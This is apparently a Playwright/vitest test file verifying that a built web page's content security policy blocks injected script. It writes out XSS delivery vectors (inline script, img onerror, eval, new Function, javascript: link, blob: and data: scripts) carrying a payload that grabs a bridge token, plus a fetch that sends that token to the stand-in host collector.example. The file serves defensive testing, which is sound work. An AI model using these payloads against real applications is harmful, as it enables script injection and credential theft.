// What the built page's content security policy stops, tried in the page from file://: markup that
// slipped past the sanitiser, or a dependency gone wrong, runs no script, and nothing leaves for a
// host outside the policy.
import { cpSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join, resolve } from 'node:path'
import { pathToFileURL } from 'node:url'
import type { Page } from 'playwright-core'
import { afterAll, describe, expect, it } from 'vitest'

import { closeBrowser, demoShell, openApp } from './harness'
import type { OpenedApp } from './harness'

const copies: string[] = []
afterAll(async () => {
  await closeBrowser()
  copies.forEach((dir) => rmSync(dir, { recursive: true, force: true }))
})

const FOREIGN = 'https://collector.example'
// What a foreign script would do first: mark that it ran and hand the token to the bridge.
const PAYLOAD = "window.__ran=true;window.android.downloadFile('exfiltrated',window.android.getToken())"

interface Attack {
  attack: string
  /** Runs the attack in the page; answers what the page saw of it. */
  run: (page: Page) => Promise<unknown>
  /** What the page sees under the policy. */
  refused: unknown
  directive: string
}

// Waits in the page for an element's load or error.
const settled = `(el) => new Promise((resolve) => {
  el.addEventListener('load', () => resolve('load'))
  el.addEventListener('error', () => resolve('error'))
})`

function scriptFrom(address: string) {
  return (page: Page) =>
    page.evaluate(
      `(${settled})(Object.assign(document.body.appendChild(document.createElement('script')), { src: ${address} }))`,
    )
}

// Code that the test driver evaluates is exempt from the policy: these run in a task of the page.
function inTask(code: string) {
  return (page: Page) =>
    page.evaluate(`new Promise((resolve) => setTimeout(() => {
      try { ${code}; resolve('ran') } catch (error) { resolve(error.name) }
    }))`)
}

const attacks: Attack[] = [
  {
    attack: 'an inline script appended by DOM',
    run: (page) =>
      page.evaluate((payload) => {
        const script = document.createElement('script')
        script.textContent = payload
        document.body.appendChild(script)
        return 'appended'
      }, PAYLOAD),
    refused: 'appended',
    directive: 'script-src-elem',
  },
  {
    attack: 'an <img onerror> set through innerHTML',
    run: (page) =>
      page.evaluate(
        `(${settled})((() => {
          const box = document.body.appendChild(document.createElement('div'))
          box.innerHTML = ${JSON.stringify(`<img src="missing.png" onerror="${PAYLOAD}">`)}
          return box.firstChild
        })())`,
      ),
    refused: 'error',
    directive: 'script-src-attr',
  },
  {
    attack: 'eval',
    run: inTask(`eval(${JSON.stringify(PAYLOAD)})`),
    refused: 'EvalError',
    directive: 'script-src',
  },
  {
    attack: 'new Function',
    run: inTask(`new Function(${JSON.stringify(PAYLOAD)})()`),
    refused: 'EvalError',
    directive: 'script-src',
  },
  {
    attack: 'a javascript: address clicked',
    run: async (page) => {
      await page.evaluate((payload) => {
        const link = document.body.appendChild(document.createElement('a'))
        Object.assign(link, { href: `javascript:${payload}`, target: '_self', id: 'planted' })
        link.textContent = '查看详情'
        Object.assign(link.style, { position: 'fixed', top: '0', left: '0', zIndex: '9999', padding: '20px' })
      }, PAYLOAD)
      await page.locator('#planted').click()
      return 'clicked'
    },
    refused: 'clicked',
    directive: 'script-src-elem',
  },
  {
    attack: 'a script from blob:',
    run: scriptFrom(
      `URL.createObjectURL(new Blob([${JSON.stringify(PAYLOAD)}], { type: 'text/javascript' }))`,
    ),
    refused: 'error',
    directive: 'script-src-elem',
  },
  {
    attack: 'a script from data:',
    run: scriptFrom(JSON.stringify(`data:text/javascript,${encodeURIComponent(PAYLOAD)}`)),
    refused: 'error',
    directive: 'script-src-elem',
  },
  {
    attack: 'a fetch to a foreign host',
    run: inTask(`fetch('${FOREIGN}/steal?token=' + window.android.getToken()).then(
      () => { window.__ran = true }, () => {})`),
    refused: 'ran',
    directive: 'connect-src',
  },
  {
    attack: 'a picture from a foreign host',
    run: (page) =>
      page.evaluate(
        `(${settled})(Object.assign(document.body.appendChild(new Image()), { src: '${FOREIGN}/pixel.png' }))`,
      ),
    refused: 'error',
    directive: 'img-src',
  },
]

/** A copy of the build whose page carries no policy: what the attacks would do without it. */
function unguardedPage(): string {
  const dist = resolve(import.meta.dirname, '..', process.env.E2E_DIST ?? 'dist')
  const dir = mkdtempSync(join(tmpdir(), 'policy-dist-'))
  copies.push(dir)
  cpSync(dist, dir, { recursive: true })
  const file = join(dir, 'index.html')
  const html = readFileSync(file, 'utf8')
  const stripped = html.replace(/\s*<meta http-equiv="Content-Security-Policy"[^>]*>/, '')
  expect(stripped).not.toBe(html)
  writeFileSync(file, stripped)
  return pathToFileURL(file).href
}

async function openTarget(page?: string): Promise<{ app: OpenedApp; foreign: string[] }> {
  const foreign: string[] = []
  const app = await openApp({
    number: 4,
    shell: await demoShell('member'),
    ...(page ? { page } : {}),
    beforeOpen: (opened) =>
      opened.context().route(`${FOREIGN}/**`, (route) => {
        foreign.push(route.request().url())
        return route.fulfill({ status: 200, headers: { 'access-control-allow-origin': '*' }, body: '' })
      }),
  })
  await app.page.locator('#app > *').first().waitFor()
  return { app, foreign }
}

async function reached(app: OpenedApp): Promise<{ ran: boolean; bridge: boolean }> {
  // A moment for anything the attack set going (a script's load, a navigation) to run.
  await app.page.waitForTimeout(100)
  const ran = await app.page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran === true)
  const bridge = (await app.calls()).some((call) => call.args.includes('exfiltrated'))
  return { ran, bridge }
}

describe('the content security policy of the built page', () => {
  it.each(attacks)(
    'refuses $attack: nothing runs, nothing leaves, nothing reaches the bridge',
    async (row) => {
      const { app, foreign } = await openTarget()
      expect(await row.run(app.page)).toEqual(row.refused)
      expect(await reached(app)).toEqual({ ran: false, bridge: false })
      expect(foreign).toEqual([])
      const refusals = await app.takeViolations()
      expect(refusals.map((refusal) => refusal.directive)).toContain(row.directive)
      expect(app.pageErrors).toEqual([])
      await app.close()
    },
  )

  it('is what stops them: on the same page without it, each attack runs or reaches the foreign host', async () => {
    const page = unguardedPage()
    for (const row of attacks) {
      const { app, foreign } = await openTarget(page)
      await row.run(app.page)
      const seen = await reached(app)
      expect({ attack: row.attack, ran: seen.ran || foreign.length > 0 }).toEqual({
        attack: row.attack,
        ran: true,
      })
      await app.close()
    }
  })

  it('fails the journey that meets a refusal it did not take', async () => {
    const { app } = await openTarget()
    await attacks[0]!.run(app.page)
    await expect(app.close()).rejects.toThrow(/content security policy refused[\s\S]*script-src-elem/)
  })
})
